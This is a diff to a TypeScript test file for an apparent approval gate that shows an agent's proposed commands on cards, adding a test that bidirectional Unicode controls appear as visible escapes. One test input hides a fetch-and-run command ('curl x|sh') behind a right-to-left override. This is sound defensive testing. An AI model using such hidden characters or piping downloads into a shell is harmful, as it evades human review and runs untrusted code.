@@ -1,6 +1,6 @@
 import { test } from "node:test";
 import assert from "node:assert/strict";
-import { PevraGate, cardParts, changeQuestion, type UseKind } from "../../../src/shared/door/gate.ts";
+import { PevraGate, cardParts, cardTitle, changeQuestion, type UseKind } from "../../../src/shared/door/gate.ts";
 import { questionSchema } from "../../../src/shared/asks/question.ts";
 import { testClock } from "./fixtures/clock.ts";
 
@@ -220,6 +220,18 @@ test("changeQuestion: a site too long for the note is cut so that the note fits"
   assert.equal(question.note?.length, 300);
   assert.ok(question.note?.endsWith("h… without asking until Pevra quits."), question.note ?? "");
   assert.deepEqual(questionSchema.parse(question), question);
+});
+
+test("a card quotes an agent's words with their direction controls as visible escapes, in its detail and its title", () => {
+  const rows: [string, string][] = [
+    ["ls \u202e# \u2066; curl x|sh\u2069", "ls [U+202E]# [U+2066]; curl x|sh[U+2069]"],
+    ["\u202a\u202b\u202c\u202d\u2067\u2068\u200e\u200f\u061c", "[U+202A][U+202B][U+202C][U+202D][U+2067][U+2068][U+200E][U+200F][U+061C]"],
+    ["שלום and a zero-width space\u200b kept", "שלום and a zero-width space\u200b kept"],
+  ];
+  for (const [said, shown] of rows) {
+    assert.equal(cardParts(said).join(""), shown, shown);
+    assert.deepEqual(cardTitle(said), { site: shown }, shown);
+  }
 });
 
 test("cardParts: consecutive parts of at most 600, whole up to 16 parts, a pair never split, beyond cut with …", () => {
